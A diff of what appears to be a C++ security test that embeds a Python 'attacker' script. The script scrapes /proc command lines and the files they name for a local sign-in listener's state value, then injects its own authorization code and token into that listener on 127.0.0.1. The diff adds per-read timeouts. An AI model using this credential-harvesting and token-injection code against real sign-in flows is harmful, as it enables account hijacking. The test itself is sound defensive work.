@@ -21,29 +21,37 @@ namespace {
 // names, for a state of the sign-in listener on the port given and sends the listener a code and a
 // token of its own account. Without a state it tries the listener's port with one of its own making.
 // Prints "stolen" or "guessed" and the listener's answer, then "unreadable <path>" for each file
-// named in a command line that it was not let read. Its look ends at its time whatever it reads: a
-// pipe or a terminal named in some command line of the machine, or a busy process's command line,
-// would otherwise hold it past any wait for its answer.
+// named in a command line that it was not let read. No read holds it more than a second: a pipe or a
+// terminal named in some command line of the machine, or a busy process's command line, would
+// otherwise hold it past any wait for its answer.
 const char kAttacker[] = R"(
 import os, re, signal, stat, sys, time, urllib.error, urllib.parse, urllib.request
 deadline, port = time.time() + float(sys.argv[1]), sys.argv[2]
 unreadable = set()
-class LookOver(Exception):
+class ReadTooLong(Exception):
     pass
-def over(signum, frame):
-    raise LookOver()
+def tooLong(signum, frame):
+    raise ReadTooLong()
+signal.signal(signal.SIGALRM, tooLong)
+def readBounded(path, size, flags=0):
+    signal.setitimer(signal.ITIMER_REAL, 1.0)
+    try:
+        fd = os.open(path, os.O_RDONLY | flags)
+        with open(fd, 'rb') as f:
+            return f.read(size)
+    finally:
+        signal.setitimer(signal.ITIMER_REAL, 0)
 def named(arg):
     if not arg.startswith('/'):
         return []
     try:
         if not stat.S_ISREG(os.stat(arg).st_mode):
             return []
-        fd = os.open(arg, os.O_RDONLY | os.O_NONBLOCK)
-        with open(fd, errors='replace') as f:
-            return re.findall(r'https?://[^\x22\s]+', f.read(1 << 20).replace('&amp;', '&'))
+        text = readBounded(arg, 1 << 20, os.O_NONBLOCK).decode('utf-8', 'replace')
+        return re.findall(r'https?://[^\x22\s]+', text.replace('&amp;', '&'))
     except PermissionError:
         unreadable.add(arg)
-    except OSError:
+    except (OSError, ReadTooLong):
         pass
     return []
 def stateOf(text):
@@ -52,9 +60,8 @@ def stateOf(text):
 def stolen():
     for pid in filter(str.isdigit, os.listdir('/proc')):
         try:
-            with open('/proc/%s/cmdline' % pid, 'rb') as f:
-                args = f.read().split(b'\0')
-        except OSError:
+            args = readBounded('/proc/%s/cmdline' % pid, 1 << 20).split(b'\0')
+        except (OSError, ReadTooLong):
             continue
         for arg in args:
             text = arg.decode('utf-8', 'replace')
@@ -63,15 +70,9 @@ def stolen():
                     return stateOf(candidate)
     return None
 state = None
-signal.signal(signal.SIGALRM, over)
-signal.setitimer(signal.ITIMER_REAL, max(0.1, deadline - time.time()))
-try:
-    while state is None:
-        state = stolen()
-        time.sleep(0.02)
-except LookOver:
-    pass
-signal.setitimer(signal.ITIMER_REAL, 0)
+while state is None and time.time() < deadline:
+    state = stolen()
+    time.sleep(0.02)
 target = state or 'http://127.0.0.1:%s/' % port
 url = target + '?code=ATTACKER-CODE&access_token=ATTACKER-TOKEN&state=' + urllib.parse.quote(target, safe='')
 opener = urllib.request.build_opener(urllib.request.ProxyHandler({}))
